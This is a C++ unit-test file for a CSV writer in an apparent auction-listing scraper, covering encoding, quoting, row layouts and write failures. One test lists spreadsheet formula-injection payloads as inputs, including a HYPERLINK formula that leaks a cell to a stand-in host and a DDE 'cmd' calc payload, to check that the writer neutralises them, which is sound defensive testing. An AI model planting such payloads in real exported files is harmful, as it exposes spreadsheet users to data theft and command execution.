// The CSV file's bytes: headers in code page 932, quoting, CR LF, the row layouts and the rule that
// suppresses a repeated item.
#include <gtest/gtest.h>

#include "Fixtures.h"
#include "engine/output/CsvWriter.h"
#include "engine/pages/line2020/ListingParser.h"
#include "engine/run/PageWalker.h"

#include <unistd.h>

namespace {

using namespace enginetest;

const char kSimpleHeaderUtf8[] = "\"オークションID\",\"商品名\",\"カテゴリ\",\"現在価格\",\"即決価格\","
                                 "\"出品形態・落札条件等\",\"入札数\",\"残り日数\",\"出品者ID\",\"出品者ページURL\","
                                 "\"画像URL\",\"ページURL\",\"取得日時\"";

int CountValues(const std::string& line)
{
    // Values are quoted and hold no quote in these tests: every value adds two quotes.
    return static_cast<int>(std::count(line.begin(), line.end(), '"')) / 2;
}

TEST(CsvWriterTest, SimpleHeaderIsCodePage932WithCrLfAndNoBom)
{
    TempDir dir;
    engine::CsvWriter writer;
    ASSERT_TRUE(writer.Open(dir.File("a.csv")));
    writer.WriteHeader(false);
    writer.Close();
    const std::string bytes = ReadFileBytes(dir.File("a.csv"));
    // "オークションID" in code page 932, written out byte by byte.
    EXPECT_EQ(bytes.substr(0, 14), "\"\x83\x49\x81\x5B\x83\x4E\x83\x56\x83\x87\x83\x93I");
    EXPECT_EQ(bytes, web::Utf8ToCp932(kSimpleHeaderUtf8) + "\r\n");
}

// UTF-8 on request: the same lines, each character re-encoded, "～" (0x81 0x60) as U+FF5E, no BOM.
TEST(CsvWriterTest, Utf8FileHoldsTheSameLinesReencoded)
{
    TempDir dir;
    engine::CsvWriter writer;
    ASSERT_TRUE(writer.Open(dir.File("a.csv"), engine::CsvEncoding::Utf8));
    writer.WriteHeader(false);
    engine::ItemRecord record;
    record[engine::AuctionId] = "x1";
    record[engine::Title] = web::Utf8ToCp932("カメラ 1～2\"個\"");
    writer.WriteRow(record, false);
    writer.Close();
    EXPECT_EQ(ReadFileBytes(dir.File("a.csv")),
              std::string(kSimpleHeaderUtf8) + "\r\n" +
                  "\"x1\",\"カメラ 1～2\"\"個\"\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n");
}

TEST(CsvWriterTest, DetailedHeaderHas41Columns)
{
    const std::string header = web::Cp932ToUtf8(engine::DetailedHeader());
    EXPECT_EQ(CountValues(header), 41);
    EXPECT_EQ(header.rfind("\"オークションID\",\"商品名\",\"カテゴリ\",", 0), 0u);
    EXPECT_NE(header.find(",\"残り日数\",\"商品説明\",\"商品の状態\","), std::string::npos);
    EXPECT_NE(header.find(",\"画像URL1\",\"画像URL2\","), std::string::npos);
    EXPECT_NE(header.find(",\"画像URL10\",\"ページURL\",\"取得日時\""), std::string::npos);
}

TEST(CsvWriterTest, ValuesAreQuotedWithInnerQuotesDoubled)
{
    const std::string values[] = {"", "a\"b,c", "\"", "x"};
    EXPECT_EQ(engine::FormatCsvLine(values, 4), "\"\",\"a\"\"b,c\",\"\"\"\",\"x\"");
}

TEST(CsvWriterTest, RowLayoutsTakeTheirColumns)
{
    engine::ItemRecord record;
    for (int i = 0; i < engine::FieldCount; ++i)
        record[i] = "f" + std::to_string(i);
    EXPECT_EQ(engine::SimpleRow(record),
              "\"f0\",\"f1\",\"f2\",\"f3\",\"f4\",\"f5\",\"f6\",\"f16\",\"f25\",\"f28\",\"f29\",\"f39\",\"f40\"");
    const std::string detailed = engine::DetailedRow(record);
    EXPECT_EQ(CountValues(detailed), 41);
    EXPECT_EQ(detailed.substr(0, 10), "\"f0\",\"f1\",");
    EXPECT_EQ(detailed.substr(detailed.size() - 11), "\"f39\",\"f40\"");
}

TEST(CsvWriterTest, RowIsOnDiskAsSoonAsItIsWritten)
{
    TempDir dir;
    engine::CsvWriter writer;
    ASSERT_TRUE(writer.Open(dir.File("a.csv")));
    engine::ItemRecord record;
    record[engine::AuctionId] = "x1";
    writer.WriteRow(record, false);
    EXPECT_EQ(ReadFileBytes(dir.File("a.csv")),
              "\"x1\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n");
}

TEST(CsvWriterTest, UnopenableFileWritesNothing)
{
    TempDir dir;
    engine::CsvWriter writer;
    EXPECT_FALSE(writer.Open(dir.File("missing/a.csv")));
    writer.WriteHeader(true);
    writer.WriteRow(engine::ItemRecord{}, true);
    EXPECT_FALSE(writer.IsOpen());
}

// The end-of-item rule over a sequence of IDs: which rows reach the file.
TEST(CsvWriterTest, RepeatedItemIsSuppressed)
{
    struct Case
    {
        std::vector<std::string> ids;
        std::vector<std::string> written;
    };
    const Case cases[] = {
        {{"a", "a", "b", "a"}, {"a", "b", "a"}},
        // An item without an ID never gives a row, and is not the previous item for the next.
        {{"", "a", "", "a", "b"}, {"a", "b"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(::testing::PrintToString(c.ids));
        RunFixture fixture;
        engine::RunState& run = fixture.Start();
        for (const std::string& id : c.ids) {
            run.record.Clear();
            run.record[engine::AuctionId] = id;
            const std::string before = run.lastItemId;
            engine::WriteItemRow(run, true);
            EXPECT_EQ(run.lastItemId, id.empty() ? before : id);
        }
        std::string expected;
        for (const std::string& id : c.written)
            expected += "\"" + id + "\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n";
        EXPECT_EQ(fixture.Csv(), expected);
        EXPECT_TRUE(run.rowsWritten);
    }
}

TEST(CsvWriterTest, DetailedRunWritesFortyOneColumnsWithoutPageUrl)
{
    RunFixture fixture;
    fixture.job.withDetail = true;
    engine::RunState& run = fixture.Start();
    run.record[engine::AuctionId] = "x9";
    run.record[engine::Title] = web::Sjis("説明に\"引用\"");
    engine::WriteItemRow(run, true); // no page URL: no item page is read
    const std::string csv = web::Cp932ToUtf8(fixture.Csv());
    EXPECT_EQ(csv.rfind("\"x9\",\"説明に\"\"引用\"\"\",\"\",", 0), 0u);
    EXPECT_EQ(csv.size() - csv.rfind("\r\n"), 2u);
    EXPECT_EQ(std::count(csv.begin(), csv.end(), ','), 40);
}

// Amounts no item can have below zero are written empty when a page gives a negative one; the total
// rating may be negative and stays, and so does any value that is no negative number.
TEST(CsvWriterTest, NegativeAmountsAreWrittenEmpty)
{
    struct Case
    {
        int field;
        std::string value;
        std::string kept; // what the record holds afterwards
    };
    const std::string fullWidthMinus = web::Sjis("−");
    const Case cases[] = {
        {engine::Bids, "-5", ""},
        {engine::Quantity, "-1", ""},
        {engine::CurrentPrice, "-100" + web::Sjis("円"), ""},
        {engine::BuyNowPrice, " -1,000" + web::Sjis("円"), ""},
        {engine::StartPrice, fullWidthMinus + "100" + web::Sjis("円"), ""},
        {engine::ShippingCost, "-500" + web::Sjis("円"), ""},
        {engine::GoodRatingRatio, "-3%", ""},
        {engine::SellerRating, "-12", "-12"},
        {engine::Bids, "-", "-"},
        {engine::Bids, "0", "0"},
        {engine::CurrentPrice, "3,440" + web::Sjis("円"), "3,440" + web::Sjis("円")},
        {engine::Title, "-100", "-100"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(web::Cp932ToUtf8(c.value));
        engine::ItemRecord record;
        record[c.field] = c.value;
        engine::ClearNegativeAmounts(record);
        EXPECT_EQ(record[c.field], c.kept);
    }
    // As the run writes a row.
    RunFixture fixture;
    engine::RunState& run = fixture.Start();
    run.record[engine::AuctionId] = "n1";
    run.record[engine::Bids] = "-5";
    engine::WriteItemRow(run, true);
    EXPECT_EQ(fixture.Csv().find("-5"), std::string::npos);
}

} // namespace

namespace {

// Values a spreadsheet would evaluate get a single quote in front; control characters other than
// tab become blanks, after the guard has looked at the value as it came.
TEST(CsvWriterTest, FormulaValuesAreGuardedAndControlsBlanked)
{
    struct Case
    {
        std::string value;
        std::string written;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x/?leak=\"&A1)", "'=HYPERLINK(\"\"http://x/?leak=\"\"&A1)"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"+SUM(A1)", "'+SUM(A1)"},
        {"-1+cmd|' /c calc'!A0", "'-1+cmd|' /c calc'!A0"},
        {"+81 3 1234", "+81 3 1234"}, // a sign before plain text stays a value
        {"-500", "-500"},
        {"-", "-"},
        {"\t=1", "'\t=1"},
        {"\r=1", "' =1"},           // guarded first, then the CR becomes a blank
        {"a\rb\nc\td", "a b c\td"}, // tab kept
        {std::string("a\0b", 3), "a b"},
        {std::string("\0=1", 3), " =1"}, // NUL first: not a formula once blanked, and no guard
        {"x\x7f", "x "},
        {"a=b", "a=b"},
        {"", ""},
        // Code page 932: "−" is 0x81 0x7C, whose second byte is "|"; it does not make a formula.
        {"-" + web::Sjis("テスト−"), "-" + web::Sjis("テスト−")},
        {"-" + web::Sjis("テスト") + "|", "'-" + web::Sjis("テスト") + "|"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(::testing::PrintToString(c.value));
        EXPECT_EQ(engine::FormatCsvLine(&c.value, 1), "\"" + c.written + "\"");
    }
}

// A write that fails (here: a full device) is noticed at once and makes every later write and the
// close fail too, so the run can end as an output error.
TEST(CsvWriterTest, FailedWriteIsReported)
{
    if (::access("/dev/full", W_OK) != 0)
        GTEST_SKIP() << "no /dev/full";
    engine::CsvWriter writer;
    ASSERT_TRUE(writer.Open("/dev/full"));
    EXPECT_FALSE(writer.Failed());
    EXPECT_FALSE(writer.WriteHeader(false));
    EXPECT_TRUE(writer.Failed());
    EXPECT_NE(writer.Error().find("space"), std::string::npos) << writer.Error();
    EXPECT_FALSE(writer.WriteRow(engine::ItemRecord{}, false));
    EXPECT_FALSE(writer.Close());
}

TEST(CsvWriterTest, FailedWriteStopsTheRun)
{
    if (::access("/dev/full", W_OK) != 0)
        GTEST_SKIP() << "no /dev/full";
    RunFixture fixture;
    fixture.job.outputPath = "/dev/full";
    engine::RunState& run = fixture.Start();
    EXPECT_FALSE(run.StopRequested());
    run.record[engine::AuctionId] = "a";
    engine::WriteItemRow(run, true);
    EXPECT_TRUE(run.StopRequested());
    EXPECT_FALSE(fixture.control.stopRequested.load());
}

} // namespace
